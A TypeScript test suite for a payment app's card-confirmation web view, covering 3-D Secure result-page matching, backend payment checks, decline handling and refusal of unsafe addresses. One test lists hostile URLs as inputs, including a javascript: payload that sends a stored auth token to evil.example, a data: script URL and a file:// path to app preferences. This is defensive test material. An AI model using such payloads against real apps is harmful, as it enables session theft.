import { act, screen, within } from "@testing-library/react";
import userEvent from "@testing-library/user-event";
import { afterEach, describe, expect, it, vi } from "vitest";
import { navigator } from "../../../framework/navigator";
import { ClientCode } from "../../../services/api_request";
import { paidReceipt as receipt } from "../../../test_kit/paid_receipt";
import { routeNames, startPayPageApp } from "../../../test_kit/payment_test_app";
import { recordHomeTabs } from "../../../test_kit/recorded_home_tabs";
import { RecordingHttpService } from "../../../test_kit/recording_http_service";
import { renderApp, stopTestApp } from "../../../test_kit/test_app";
import type { ConfirmCardArguments } from "../payment_context";
import { openConfirmCard } from "./confirm_card";

/**
 * Result pages are matched against this origin and path; the same path on port 9 does not count.
 */
const gateway = "http://localhost:8787/gateway";
const start = `${gateway}/3ds/abc`;

type Opener =
  | "card addition"
  | "card addition without payment_id"
  | "debit-card tip"
  | "typed-card tip"
  | "typed-card tip without payment_id";

const openers: Record<Opener, { below: string[]; args: ConfirmCardArguments }> = {
  "card addition": { below: ["/nav_bar", "/pay_page"], args: { url: start, payment_id: "abc", add: true } },
  "card addition without payment_id": { below: ["/nav_bar", "/pay_page"], args: { url: start, add: true } },
  "debit-card tip": {
    below: ["/nav_bar", "/pay_tip", "/pay_page"],
    args: { url: start, payment_id: "abc", naps: true, receipt },
  },
  "typed-card tip": {
    below: ["/nav_bar", "/pay_tip", "/pay_page"],
    args: { url: start, payment_id: "abc", receipt },
  },
  "typed-card tip without payment_id": {
    below: ["/nav_bar", "/pay_tip", "/pay_page"],
    args: { url: start, receipt },
  },
};

// What the backend says when asked about payment "abc".
type CheckAnswer = "approved" | "declined" | "pending" | "server error";

function backendSays(answer: CheckAnswer): RecordingHttpService {
  const http = new RecordingHttpService();
  if (answer === "server error") http.answer("/api/check_payment", 500, { message: "Server Error" });
  else
    http.answer("/api/check_payment", 200, {
      message: "success",
      status: answer,
      card: null,
      ...(answer === "approved" ? { transaction_id: "txn_9" } : {}),
    });
  return http;
}

async function openConfirmation(opener: Opener, http = backendSays("pending")) {
  const app = await startPayPageApp(http);
  // The tab the flow asks the home shell for; none asked stays 2 here.
  const tabs = recordHomeTabs();
  const confirmed: string[] = [];
  let declined = 0;
  const { below, args } = openers[opener];
  navigator.offAllNamed("/nav_bar");
  if (below.includes("/pay_tip"))
    navigator.toNamed("/pay_tip", { provider_id: "42", employeeOrProvider: "E" });
  navigator.toNamed("/pay_page", below.includes("/pay_tip") ? { options: true } : undefined);
  openConfirmCard(
    app.webView,
    http,
    args,
    (paymentId) => confirmed.push(paymentId),
    () => {
      declined += 1;
    },
  );
  renderApp();
  const checks = () => http.sentTo("/api/check_payment").map((sent) => sent.form?.payment_id);
  return { ...app, http, confirmed, checks, below, tab: () => tabs.at(-1) ?? 2, declined: () => declined };
}

/**
 * Gives a plain string when no sheet is open, so the table can expect that like any other text.
 * getByRole throws on several matches, so the sheet must hold exactly one paragraph.
 */
const sheetText = () => {
  const sheet = screen.queryByRole("dialog");
  return sheet === null ? "no sheet" : within(sheet).getByRole("paragraph").textContent;
};

const processing = "we're processing your credit card";
const paid = "your tip is paid successfully";
const unconfirmed = /^The payment page ended without a result we could confirm/;
const declined = "The payment was not approved. Nothing was paid.";

describe("ConfirmCard", () => {
  afterEach(stopTestApp);

  it.each<[Opener, string, "home" | "stays", string, string[], number]>([
    ["card addition", `${gateway}/thankyou?id=5`, "home", processing, ["abc"], 0],
    ["card addition", `${gateway}/success/thankyou`, "home", processing, ["abc"], 0],
    ["card addition", `${gateway}/success`, "stays", paid, [], 2],
    ["card addition without payment_id", `${gateway}/thankyou`, "home", processing, [], 0],
    ["debit-card tip", `${gateway}/naps/abc`, "stays", "no sheet", [], 2],
    ["typed-card tip", `${gateway}/ThankYou`, "stays", "no sheet", [], 2],
    // Only the gateway's own result pages count: not the words in a query, a longer path or another site.
    ["typed-card tip", `${start}?return_url=${gateway}/success`, "stays", "no sheet", [], 2],
    ["debit-card tip", `${gateway}/naps/abc?next=/payment/thankyou`, "stays", "no sheet", [], 2],
    ["typed-card tip", `${gateway}/successful`, "stays", "no sheet", [], 2],
    ["typed-card tip", "https://evil.example/gateway/thankyou", "stays", "no sheet", [], 2],
    ["debit-card tip", "http://localhost:9/gateway/success", "stays", "no sheet", [], 2],
    ["card addition", "chrome-error://chromewebdata/thankyou", "stays", "no sheet", [], 2],
  ])(
    "%s reaching %s: %s, sheet %j, checks %j, tab %i",
    async (opener, address, stack, sheet, checks, tab) => {
      const { confirmed, webView, below, tab: tabAsked, http } = await openConfirmation(opener);
      expect(webView.opened).toEqual([start]);

      act(() => webView.pageFinished(address));

      expect(routeNames()).toEqual(stack === "home" ? ["/nav_bar"] : [...below, ""]);
      expect(webView.closed).toBe(stack === "home" ? 1 : 0);
      // A payment that ended lets a web view drawn over the app step aside for the sheet.
      expect(webView.finished).toBe(sheet === "no sheet" ? 0 : 1);
      expect(sheetText()).toBe(sheet);
      expect(screen.queryByRole("button", { name: "My cards" }) !== null).toBe(sheet === processing);
      expect(confirmed).toEqual(checks);
      expect(tabAsked()).toBe(tab);
      expect(http.sentTo("/api/check_payment")).toEqual([]);
    },
  );

  // A tip is paid only on this payment's result page, and only once the backend says so of the payment it
  // started; a result address of no payment, or of another, leaves the outcome unknown.
  it.each<[Opener, string, CheckAnswer, "paid" | "unknown", string[]]>([
    ["typed-card tip", `${gateway}/thankyou?payment_id=abc`, "approved", "paid", ["abc"]],
    ["debit-card tip", `${gateway}/success?payment_id=abc`, "approved", "paid", ["abc"]],
    ["debit-card tip", `${gateway}/thankyou`, "approved", "paid", ["abc"]],
    ["typed-card tip", `${gateway}/success`, "pending", "unknown", ["abc"]],
    ["debit-card tip", `${gateway}/thankyou/`, "pending", "unknown", ["abc"]],
    ["typed-card tip", "http://localhost:8787/nothing/here/success", "pending", "unknown", ["abc"]],
    ["typed-card tip", `${gateway}/thankyou?payment_id=abc`, "server error", "unknown", ["abc"]],
    ["typed-card tip", `${gateway}/thankyou?payment_id=other`, "approved", "unknown", []],
    ["typed-card tip without payment_id", `${gateway}/thankyou`, "approved", "unknown", []],
  ])("%s reaching %s, the backend saying %s: %s", async (opener, address, answer, outcome, checked) => {
    const { webView, below, checks } = await openConfirmation(opener, backendSays(answer));

    act(() => webView.pageFinished(address));
    await screen.findByRole("dialog");

    expect(checks()).toEqual(checked);
    expect(webView.finished).toBe(1);
    expect(routeNames()).toEqual(outcome === "paid" ? ["/nav_bar"] : [...below, ""]);
    if (outcome === "paid") expect(sheetText()).toBe(paid);
    else {
      expect(within(screen.getByRole("dialog")).getByText(unconfirmed)).toBeVisible();
      expect(screen.getByRole("button", { name: "Check the payment" })).toBeVisible();
    }
  });

  it("Check the payment asks the backend again, and the tip is paid once it says approved", async () => {
    const http = backendSays("pending");
    const { webView, checks } = await openConfirmation("typed-card tip", http);
    act(() => webView.pageFinished(`${gateway}/thankyou?payment_id=abc`));
    await screen.findByRole("button", { name: "Check the payment" });

    http.answer("/api/check_payment", 200, {
      message: "success",
      status: "approved",
      transaction_id: "txn_9",
    });
    await userEvent.click(screen.getByRole("button", { name: "Check the payment" }));

    await screen.findByText(paid);
    expect(checks()).toEqual(["abc", "abc"]);
    expect(routeNames()).toEqual(["/nav_bar"]);
  });

  it.each<[string, number]>([
    ["refused", ClientCode.unreached],
    ["lost", ClientCode.socketFailure],
    ["late", ClientCode.timeout],
  ])(
    "a check %s on its way says it got no answer, shows its progress, and can be asked again",
    async (_case, status) => {
      const http = new RecordingHttpService();
      http.answer("/api/check_payment", status, {});
      const { webView, checks } = await openConfirmation("typed-card tip", http);

      act(() => webView.pageFinished(`${gateway}/thankyou?payment_id=abc`));
      expect(await screen.findByText(/^The check got no answer from the server/)).toBeVisible();

      const release = http.hold("/api/check_payment", 200, { message: "success", status: "approved" });
      await userEvent.click(screen.getByRole("button", { name: "Check the payment" }));
      expect(await screen.findByRole("progressbar", { name: "Checking the payment…" })).toBeVisible();
      await act(release);

      expect(await screen.findByText(paid)).toBeVisible();
      expect(screen.queryByRole("progressbar", { name: "Checking the payment…" })).toBeNull();
      expect(checks()).toEqual(["abc", "abc"]);
    },
  );

  it("without the backend's payment identifier, Check the payment opens the tips history", async () => {
    const { webView, checks } = await openConfirmation("typed-card tip without payment_id");
    act(() => webView.pageFinished(`${gateway}/thankyou`));

    await userEvent.click(await screen.findByRole("button", { name: "Check the payment" }));

    expect(routeNames()).toEqual(["/nav_bar", "/pay_tip", "/pay_page", "", "/history"]);
    expect(checks()).toEqual([]);
  });

  it("reports while the backend is asked start no second check", async () => {
    const http = new RecordingHttpService();
    const release = http.hold("/api/check_payment", 200, { message: "success", status: "approved" });
    const { webView, checks } = await openConfirmation("debit-card tip", http);

    act(() => webView.pageFinished(`${gateway}/success?payment_id=abc`));
    act(() => webView.pageFinished(`${gateway}/success?payment_id=abc`));
    await act(release);

    await screen.findByText(paid);
    expect(checks()).toEqual(["abc"]);
    expect(screen.getAllByRole("dialog")).toHaveLength(1);
  });

  it.each([
    "javascript:fetch('//evil.example/?'+localStorage.getItem('orvalo:token'))",
    "JavaScript:alert(1)",
    "data:text/html,<script>alert(1)</script>",
    "blob:http://localhost:8787/5f0c",
    "file:///data/data/app/shared_prefs.xml",
    "http://evil.example/gateway/3ds/abc",
    "not an address",
  ])("never opens %s: the failure sheet says the page was not opened", async (url) => {
    const app = await startPayPageApp();
    navigator.offAllNamed("/nav_bar");
    navigator.toNamed("/pay_tip", { provider_id: "42", employeeOrProvider: "E" });
    navigator.toNamed("/pay_page", { options: true });
    openConfirmCard(app.webView, app.root.http, { url, receipt });
    renderApp();

    expect(app.webView.opened).toEqual([]);
    expect(routeNames()).toEqual(["/nav_bar", "/pay_tip", "/pay_page"]);
    expect(sheetText()).toBe(
      "The payment page could not be opened: its address is not a secure one. Nothing was paid.",
    );
  });

  // Both ways end in navigator.back, so they must leave the same stack and close the web view
  // once.
  it.each<[string, () => void]>([
    ["the back action", () => act(() => navigator.back())],
    ["the close control", () => act(() => screen.getByRole("button", { name: "Close" }).click())],
  ])("%s leaves a declined gateway page for the card page and closes the web view", async (_way, leave) => {
    const { webView } = await openConfirmation("typed-card tip");
    // A declined page is no result page, so the confirmation is still on top when the customer
    // leaves.
    act(() => webView.pageFinished(`${gateway}/declined`));

    leave();

    expect(routeNames()).toEqual(["/nav_bar", "/pay_tip", "/pay_page"]);
    expect(webView.closed).toBe(1);
    expect(screen.getByRole("button", { name: "Continue" })).toBeVisible();
  });

  // The gateway's decline page ends its frame as its other result pages do; a tip is declined only once the
  // backend says so of the payment it started.
  it.each<[Opener, string, CheckAnswer, string[]]>([
    ["card addition", `${gateway}/declined?payment_id=abc`, "pending", []],
    ["typed-card tip", `${gateway}/declined?payment_id=abc`, "declined", ["abc"]],
    ["debit-card tip", `${gateway}/declined`, "declined", ["abc"]],
    ["typed-card tip", `${gateway}/thankyou?payment_id=abc`, "declined", ["abc"]],
    ["debit-card tip", `${gateway}/success?payment_id=abc`, "declined", ["abc"]],
  ])(
    "%s reaching %s with the backend saying %s goes back to the card page and says it there",
    async (opener, address, answer, checked) => {
      const { webView, below, declined, checks } = await openConfirmation(opener, backendSays(answer));

      act(() => webView.pageFinished(address));

      await vi.waitFor(() => expect(declined()).toBe(1));
      expect(checks()).toEqual(checked);
      expect(routeNames()).toEqual(below);
      expect(webView.closed).toBe(1);
      expect(sheetText()).toBe("no sheet");
    },
  );

  it("a tip declined on a gateway page with no card page to tell says it over the page", async () => {
    const app = await startPayPageApp(backendSays("declined"));
    navigator.offAllNamed("/nav_bar");
    openConfirmCard(app.webView, app.root.http, { url: start, payment_id: "abc", receipt });
    renderApp();

    act(() => app.webView.pageFinished(`${gateway}/declined?payment_id=abc`));

    expect(await screen.findByRole("dialog")).toHaveTextContent(declined);
  });

  it("a paid tip's success sheet names what was paid, to whom, and the backend's transaction", async () => {
    const { webView } = await openConfirmation("typed-card tip", backendSays("approved"));

    act(() => webView.pageFinished(`${gateway}/thankyou?payment_id=abc`));

    const sheet = await screen.findByRole("dialog");
    const line = (label: string) => within(sheet).getByText(label).nextElementSibling?.textContent;
    expect(line("Total")).toBe("11.25 QAR");
    expect(line("Receiver")).toBe("Omar Haddad");
    expect(line("Reference")).toBe("txn_9");
  });

  it("a gateway page the user closes by hand returns to the card page", async () => {
    const { webView } = await openConfirmation("debit-card tip");

    // Here the closing starts in the web view, so the confirmation has to take its own page off
    // the stack.
    act(() => webView.userCloses());

    expect(routeNames()).toEqual(["/nav_bar", "/pay_tip", "/pay_page"]);
    expect(screen.getByRole("button", { name: "Continue" })).toBeVisible();
  });
});
